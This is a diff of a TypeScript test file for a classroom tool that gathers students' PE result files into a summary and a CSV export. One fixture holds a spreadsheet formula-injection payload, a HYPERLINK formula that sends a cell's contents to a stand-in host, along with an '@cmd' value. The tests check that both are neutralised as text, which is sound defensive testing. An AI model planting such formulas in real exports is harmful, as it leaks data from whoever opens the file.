@@ -1,132 +1,104 @@
-import { readFileSync, writeFileSync } from 'node:fs';
+import { readFileSync, symlinkSync } from 'node:fs';
 import { join } from 'node:path';
 import { afterAll, describe, expect, it } from 'vitest';
-import { FakeClock } from '../../src/platform/clock/fake';
-import { ChallengeResult, KnowledgeResponse, MotionSummary, SessionRecorder } from '../../src/session';
+import { readCsvTable } from '../../src/classroom/csv_reader';
+import { sessionResultFile, tamperedResultFile } from '../../src/classroom/testing';
+import { localIso } from '../../src/session';
 import { results } from './results';
-import { CapturedIo, removeTempDirs, tempDir } from './test_fixtures';
+import { CapturedIo, removeTempDirs, tempDir, writeFolder } from './test_fixtures';
 
 afterAll(removeTempDirs);
 
-/** Reads RFC 4180 CSV text (quoted fields, doubled quotes, LF records) into rows of named cells. */
-function readCsv(text: string): Record<string, string>[] {
-  const records: string[][] = [];
-  let record: string[] = [];
-  let cell = '';
-  let quoted = false;
-  for (let i = 0; i < text.length; i++) {
-    const c = text.charAt(i);
-    if (quoted && c === '"' && text.charAt(i + 1) === '"') {
-      cell += '"';
-      i++;
-    } else if (c === '"') {
-      quoted = !quoted;
-    } else if (!quoted && (c === ',' || c === '\n')) {
-      record.push(cell);
-      cell = '';
-      if (c === '\n') {
-        records.push(record);
-        record = [];
-      }
-    } else {
-      cell += c;
-    }
-  }
-  const [names = [], ...rows] = records;
-  return rows.map((r) => Object.fromEntries(names.map((n, i) => [n, r[i] ?? ''])));
-}
+const at = (h: number) => Date.UTC(2027, 2, 14, h, 0, 0);
 
-function finishedSession(clock: FakeClock): string {
-  const r = new SessionRecorder('lesson-1', 3, 'تعادل', 'K7Q2', 'fa', { clock, sessionId: 'sid-1' });
-  r.confirmedCheckIds.add('water');
-  r.confirmedCheckIds.add('Shoes');
-  r.record('safety', 'completed');
-  clock.advance(61_500);
-  r.record('warmup', 'completed');
-  r.record('jump', 'skipped');
-  r.challengeResults.push(new ChallengeResult({ stageId: 'c', measure: 'seconds', best: 8 }));
-  r.knowledgeResponses.push(
-    new KnowledgeResponse({ questionId: 'q1', selectedOptionIds: ['a'], correct: true, responseLatencyMs: 1 }),
-    new KnowledgeResponse({ questionId: 'q2', selectedOptionIds: ['b'], correct: false, responseLatencyMs: 1 }),
-  );
-  r.sensorSummaries.push(new MotionSummary(true, 26, 58, 'good', 45.042).toJson('walk'));
-  r.rpe = 6;
-  r.difficulty = 3;
-  r.enjoyment = 5;
-  r.barrierText = ' باران, "wet" ';
-  r.record('reflection', 'completed');
-  r.markFinished();
-  return r.buildResultFile();
-}
-
-function declinedSession(clock: FakeClock): string {
-  const r = new SessionRecorder('lesson-2', 1, 'Run', 'B2', 'en', { clock, sessionId: 'sid-2' });
-  r.record('safety', 'safety_declined');
-  r.declined = true;
-  r.declinedReason = 'not_enough_space';
-  r.markFinished();
-  return r.buildResultFile().replace('"B2"', '"B3"');
+/** A class's pile as it arrives: renamed, nested, sent twice, with strangers among the files. */
+function classFolder(): string {
+  return writeFolder(tempDir(), 'inbox', {
+    '9B-017_balance.peresult': sessionResultFile({
+      sessionId: 's-1',
+      studentCode: '9B-017',
+      challenges: [{ stageId: 'stork', measure: 'seconds_held', left: 6, right: 5, best: 6 }],
+      knowledge: [true, false, true, true],
+      checkpoints: [6, 8],
+      barrierText: '=HYPERLINK("http://x.example/?leak="&A1,"open")',
+      activeMinutes: 20,
+      startMs: at(9),
+    }),
+    'chat/IMG-2027 (1).bin': sessionResultFile({ sessionId: 's-1', studentCode: '9B-017', activeMinutes: 10, startMs: at(8) }),
+    'chat/deep/result.txt': sessionResultFile({ sessionId: 's-2', studentCode: '9B-020', ending: 'declined' }),
+    'chat/deep/forged.json': sessionResultFile({ sessionId: 's-3', studentCode: '@cmd', rpe: 6, lessonId: 'run-2' }),
+    'chat/tampered.peresult': tamperedResultFile({ sessionId: 's-4' }, (p) => (p.studentCode = '9B-999')),
+    'chat/photo.png': Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0]),
+    'notes.txt': 'bring water',
+  });
 }
 
 describe('results', () => {
-  const dir = tempDir();
-  const clock = new FakeClock(Date.UTC(2026, 2, 5, 10, 0, 0));
-  const first = join(dir, 'a.peresult');
-  const second = join(dir, 'b.peresult');
-  writeFileSync(first, finishedSession(clock));
-  writeFileSync(second, declinedSession(clock));
-
-  it('writes one row per file, with a byte-order mark, for a spreadsheet', async () => {
-    const out = join(dir, 'results.csv');
-    const status = await results([first, second, '--csv', out], new CapturedIo());
-    expect(status).toBe(0);
-    const bytes = readFileSync(out);
-    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
-    const rows = readCsv(bytes.subarray(3).toString('utf8'));
-    expect(rows).toHaveLength(2);
-    expect(rows[0]).toMatchObject({
-      file: first,
-      'student code': 'K7Q2',
-      'lesson id': 'lesson-1',
-      'lesson version': '3',
-      'lesson title': 'تعادل',
-      outcome: 'completed',
-      'active seconds': '61',
-      'clock anomaly': 'false',
-      declined: 'false',
-      'confirmed checks': 'Shoes water',
-      'stages completed': '1',
-      'stages skipped': '1',
-      'knowledge correct': '1',
-      'knowledge total': '2',
-      'first challenge best': '8.0',
-      'sensor 1 stage': 'walk',
-      'sensor 1 movement': 'true',
-      'sensor 1 active seconds': '26',
-      'sensor 1 rhythmic count': '58',
-      'sensor 1 quality': 'good',
-      rpe: '6',
-      'barrier text': 'باران, "wet"',
-      'integrity ok': 'true',
-    });
-    expect(rows[1]).toMatchObject({
-      'student code': 'B3',
-      outcome: 'declined_safety',
-      declined: 'true',
-      'declined reason': 'not_enough_space',
-      'sensor 1 stage': '',
-      'integrity ok': 'false',
-    });
+  it('reads a folder recursively by content and prints a summary with every refusal and duplicate', async () => {
+    const dir = classFolder();
+    const io = new CapturedIo();
+    expect(await results([dir], io)).toBe(1);
+    expect(io.outLines[0]).toBe('7 files: 3 results from 3 students, 1 duplicate copy left out, 3 files refused, 0 results flagged');
+    const refused = io.outLines.filter((l) => l.startsWith('refused '));
+    expect(refused.slice(0, 2)).toEqual([
+      `refused ${join(dir, 'chat/photo.png')}: not a text file, so not a result file (a PNG picture)`,
+      `refused ${join(dir, 'chat/tampered.peresult')}: a result file that is not intact: its digest does not match its payload ("integrity"."value" does not match the payload)`,
+    ]);
+    expect(refused[2]).toMatch(`refused ${join(dir, 'notes.txt')}: text, but not JSON, so not a result file (`);
+    expect(io.outLines).toContain(`duplicate 9B-017 balance-1@1: 2 copies, the newest kept (${join(dir, '9B-017_balance.peresult')})`);
+    expect(io.outLines.join('\n')).not.toMatch(/verified/i);
+    expect(io.outLines.filter((l) => l.startsWith('9B-017 '))).toEqual([
+      `9B-017 | balance-1@1 | ${localIso(new Date(Date.UTC(2027, 2, 14, 9, 20, 0)))} | completed | 20 min | stork seconds_held left 6 right 5 best 6 | knowledge 3 of 4 | effort 6`,
+    ]);
+    expect(io.outLines.find((l) => l.startsWith('9B-020 '))).toBe(
+      `9B-020 | balance-1@1 | ${localIso(new Date(Date.UTC(2027, 2, 14, 8, 0, 20)))} | declined_safety (not_enough_space) | 0.3 min | no quiz`,
+    );
   });
 
-  it('prints the table without --csv and reports a file that is not a result', async () => {
-    const junk = join(dir, 'junk.peresult');
-    writeFileSync(junk, 'not json');
+  it('writes the CSV: one row per session, numbers as numbers, formulas as text, knowledge empty without a quiz', async () => {
+    const dir = classFolder();
+    const out = join(tempDir(), 'class.csv');
     const io = new CapturedIo();
-    const status = await results([first, junk], io);
-    expect(status).toBe(1);
-    expect(io.outLines).toHaveLength(2);
-    expect(io.outLines[0]).toMatch(/^file,student code,/);
-    expect(io.errLines[0]).toMatch(/^.*junk\.peresult: not JSON: /);
+    expect(await results([dir, '--csv', out], io)).toBe(1);
+    expect(io.outLines.at(-1)).toBe(`wrote 3 rows to ${out}`);
+    const bytes = readFileSync(out);
+    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
+    const rows = readCsvTable(bytes.toString('utf8'));
+    expect(rows.map((r) => r['student code'])).toEqual(["'@cmd", '9B-017', '9B-020']);
+    expect(rows[1]).toMatchObject({
+      'challenge 1 left': '6',
+      'challenge 1 right': '5',
+      'knowledge correct': '3',
+      'knowledge total': '4',
+      'checkpoint average': '7',
+      'barrier text': `'=HYPERLINK("http://x.example/?leak="&A1,"open")`,
+      'active minutes': '20',
+      copies: '2',
+    });
+    expect(rows[2]).toMatchObject({ 'knowledge correct': '', 'knowledge total': '', outcome: 'declined_safety' });
+  });
+
+  it('flags results for lessons that were not handed out, and keeps their rows', async () => {
+    const dir = classFolder();
+    const io = new CapturedIo();
+    await results([dir, '--lesson', 'balance-1@1', '--csv', '-'], io);
+    expect(io.errLines[0]).toMatch(/, 1 result flagged$/);
+    expect(io.errLines).toContain(`flagged @cmd run-2@1: a lesson that was not handed out: run-2@1 (${join(dir, 'chat/deep/forged.json')})`);
+    const rows = readCsvTable(io.outLines.join('\n') + '\n');
+    expect(rows).toHaveLength(3);
+    expect(rows[0]?.flags).toBe('a lesson that was not handed out: run-2@1');
+  });
+
+  it('follows a link to a file, reports a missing path, and refuses a bad --lesson', async () => {
+    const dir = tempDir();
+    const target = writeFolder(dir, 'a', { 'x.bin': sessionResultFile({ sessionId: 'l' }) });
+    symlinkSync(join(target, 'x.bin'), join(dir, 'link'));
+    const io = new CapturedIo();
+    expect(await results([join(dir, 'link'), join(dir, 'missing')], io)).toBe(1);
+    expect(io.outLines[0]).toMatch(/^2 files: 1 result from 1 student, .*1 file refused/);
+    expect(io.outLines[1]).toMatch(/^refused .*missing: could not be read \(ENOENT/);
+    const bad = new CapturedIo();
+    expect(await results([dir, '--lesson', '@2'], bad)).toBe(2);
+    expect(bad.errLines[0]).toBe('kelto-pack: --lesson wants ID or ID@VERSION, not "@2"');
   });
 });
